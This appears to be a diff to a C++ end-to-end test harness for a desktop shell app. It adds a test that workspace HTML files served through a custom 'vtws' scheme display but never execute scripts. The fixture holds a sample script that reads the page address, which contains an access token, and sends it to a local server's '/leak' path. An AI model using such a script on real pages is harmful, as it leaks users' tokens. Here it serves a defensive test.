@@ -37,6 +37,8 @@
 #include "shell/core/core.hpp"
 #include "shell/gtk/gtk_backend.hpp"
 #include "shell/js/scripts.hpp"
+#include "src/link/workspace_scheme.hpp"
+#include "tests/support/fake_control_plane.hpp"
 
 namespace {
 
@@ -293,6 +295,10 @@ class Harness {
   // A server the navigation hook keeps out of the main frame ("blocked" in
   // every address of it).
   std::unique_ptr<HttpServer> outside;
+  // The control plane's raw workspace files behind the real vtws handler,
+  // and a local server a workspace file's script would report to.
+  std::unique_ptr<vt::test::FakeControlPlane> workspace_upstream;
+  std::unique_ptr<HttpServer> foreign;
   std::unique_ptr<TestAssets> assets;
   std::optional<shell::App> app;
   shell::AppHandle handle;
@@ -307,6 +313,7 @@ class Harness {
   std::string http_base() const { return "http://127.0.0.1:" + std::to_string(http->port()) + "/"; }
   std::string localhost_base() const { return "http://localhost:" + std::to_string(http->port()) + "/"; }
   std::string outside_base() const { return "http://127.0.0.1:" + std::to_string(outside->port()) + "/blocked/"; }
+  std::string foreign_base() const { return "http://127.0.0.1:" + std::to_string(foreign->port()) + "/"; }
 
   std::vector<Call> calls_since(std::size_t mark) {
     std::lock_guard lk(calls_mu);
@@ -495,6 +502,31 @@ void Harness::build() {
   http->route("/refuse.bin", {200, "application/octet-stream", {{"Content-Disposition", "attachment"}}, "no"});
   http->route("/blocked.bin", {200, "application/octet-stream", {{"Content-Disposition", "attachment"}}, "out"});
 
+  // A workspace HTML file that reads its own address (the token is in its
+  // path) and sends it out before its image loads; `shown` names the image.
+  foreign = std::make_unique<HttpServer>();
+  workspace_upstream = std::make_unique<vt::test::FakeControlPlane>();
+  auto workspace_file = [this](const std::string& shown) {
+    return "<!doctype html><title>workspace file</title><script>"
+           "var x = new XMLHttpRequest();"
+           "x.open('GET', '" +
+           foreign_base() +
+           "leak?' + encodeURIComponent(location.href), false);"
+           "try { x.send(); } catch (e) {}"
+           "</script><p>file</p><img src='" +
+           foreign_base() + shown + "'>";
+  };
+  for (const char* name : {"frame", "whole"}) {
+    workspace_upstream->on_http(std::string("/api/v1/workspace/raw/s/") + name + ".html",
+                                vt::test::HttpReply(200, workspace_file(std::string("shown-") + name + ".png"),
+                                                    {{"Content-Type", "text/html; charset=utf-8"}}));
+  }
+  http->route("/workspace-host.html", {200,
+                                       "text/html",
+                                       {},
+                                       "<!doctype html><title>workspace host</title>"
+                                       "<iframe src='vtws://localhost/tok-frame/s/-/frame.html'></iframe>"});
+
   shell::ShellContext ctx;
   ctx.package = {"e2e", "1.2.3", "test.e2e", "", ""};
   ctx.authority = test_authority();
@@ -504,6 +536,9 @@ void Harness::build() {
   shell::Builder b;
   b.invoke_handler(&test_commands);
   b.register_uri_scheme("vttest", &serve_test_scheme);
+  vt::link::WorkspaceSchemeOptions upstream;
+  upstream.origin = workspace_upstream->http_base();
+  b.register_uri_scheme(std::string(vt::link::kWorkspaceScheme), vt::link::workspace_scheme_handler(upstream));
   b.setup([this](const shell::AppHandle& a) -> vt::Status {
     auto w = a.create_window(main_spec());
     if (!w) return std::unexpected(w.error());
@@ -1023,6 +1058,37 @@ TEST(Schemes, AnAnswerForADestroyedViewIsDropped) {
   // The answer was posted to the loop; two round trips later it has run.
   on_main([] {});
   EXPECT_EQ(page_call("__vtIpc.invoke('echo', { alive: true })"), resolved(Json{{"alive", true}}));
+}
+
+// A workspace HTML file shown in a frame of a control-plane page and as
+// the whole window: its image loads, its script never runs, so nothing
+// reaches the server it reports to.
+TEST(Schemes, WorkspaceContentIsShownAndNeverRun) {
+  struct Case {
+    std::string url;
+    std::string shown;
+  };
+  const Case cases[] = {
+      {H->http_base() + "workspace-host.html", "shown-frame.png"},
+      {"vtws://localhost/tok-whole/s/-/whole.html", "shown-whole.png"},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.url);
+    const std::size_t mark = H->foreign->seen().size();
+    go(c.url, c.url);
+    auto requested = [&](std::string_view what) {
+      auto seen = H->foreign->seen();
+      for (std::size_t i = mark; i < seen.size(); ++i) {
+        if (contains(seen[i], what)) return seen[i];
+      }
+      return std::string();
+    };
+    // The script would have sent its report, synchronously, before the
+    // parser reached the image.
+    ASSERT_TRUE(wait_until([&] { return !requested("GET /" + c.shown).empty(); }));
+    EXPECT_EQ(requested("/leak"), "");
+  }
+  go("vtapp://localhost/index.html", "vtapp://localhost/index.html");
 }
 
 // ------------------------------------------------------------ secure defaults
